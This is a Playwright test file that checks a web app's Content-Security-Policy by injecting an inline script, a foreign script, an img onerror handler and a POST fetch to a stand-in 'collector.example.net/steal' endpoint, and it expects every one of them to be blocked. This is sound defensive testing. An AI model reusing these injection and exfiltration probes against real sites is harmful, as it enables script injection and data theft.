/*
 * Checks the content policy the page declares in its meta element, first as text and then by its
 * effects, and finally the notice meant for browsers without module support. The second test adds
 * an inline script, a script from another origin, an inline handler and a request to another
 * origin from within the page, and expects each of them to come to nothing.
 */
import { expect, test } from '@playwright/test'

// Pages of their own (not the shared fixture): these tests provoke refusals on purpose.
test.describe('the page\'s Content-Security-Policy', () => {
  test('comes in the page, made from the settings', async ({ page }) => {
    await page.goto('/')
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
    // Splitting lets each directive be compared as a whole; arrayContaining then accepts further
    // directives beside the listed ones. A missing policy gives an empty list, which fails.
    const directives = policy?.split('; ') ?? []
    expect(directives).toEqual(
      expect.arrayContaining(["default-src 'self'", "connect-src 'self'", "img-src 'self' data: https:", "style-src 'self' 'unsafe-inline'", "object-src 'none'"]),
    )
    // the page's own scripts, and the page's first script by its hash alone
    const firstScript = await page.evaluate(async () => {
      // The hash covers the exact text between the tags, white space included, so it is computed
      // from the page as delivered.
      const text = document.querySelector('script:not([src])')?.textContent ?? ''
      const digest = await crypto.subtle.digest('SHA-256', new TextEncoder().encode(text))
      return `'sha256-${btoa(String.fromCharCode(...new Uint8Array(digest)))}'`
    })
    // Compared for equality, so one more source in script-src is enough to fail.
    expect(directives.find((directive) => directive.startsWith('script-src '))).toBe(`script-src 'self' ${firstScript}`)
  })

  test('runs no inline script and no script from another origin, and connects nowhere else', async ({ page }) => {
    const refused: string[] = []
    page.on('console', (message) => {
      if (message.text().includes('Content Security Policy')) refused.push(message.text())
    })
    await page.goto('/login')
    await expect(page.locator('#loginbutton')).toBeVisible()
    const outcome = await page.evaluate(async () => {
      const inline = document.createElement('script')
      inline.textContent = 'window.__inlineRan = true'
      document.head.append(inline)
      const foreign = document.createElement('script')
      foreign.src = 'https://scripts.example.net/x.js'
      document.head.append(foreign)
      const markup = document.createElement('div')
      // Script elements set through innerHTML do not run in any case, so this case relies on an
      // image that fails to load and its error handler.
      markup.innerHTML = '<img src="x" onerror="window.__handlerRan = true">'
      document.body.append(markup)
      // Any failed fetch gives 'refused', whatever the cause; the console messages counted below
      // tie the refusals to the policy.
      const elsewhere = await fetch('https://collector.example.net/steal', { method: 'POST' }).then(
        () => 'sent',
        () => 'refused',
      )
      // Leaves time for the foreign script and the image's error event before the flags are read.
      await new Promise((resolve) => setTimeout(resolve, 300))
      const flags = window as unknown as { __inlineRan?: boolean; __handlerRan?: boolean }
      return { inline: flags.__inlineRan === true, handler: flags.__handlerRan === true, elsewhere }
    })
    expect(outcome).toEqual({ inline: false, handler: false, elsewhere: 'refused' })
    expect(refused.length).toBeGreaterThanOrEqual(3)
  })

  test('a browser without modules gets the notice from its own file', async ({ page }) => {
    await page.goto('/')
    await expect(page.locator('script[nomodule]')).toHaveAttribute('src', '/unsupported.js')
    const notice = await (await page.request.get('/unsupported.js')).text()
    expect(notice).toContain('This browser cannot run Rosterly')
  })
})
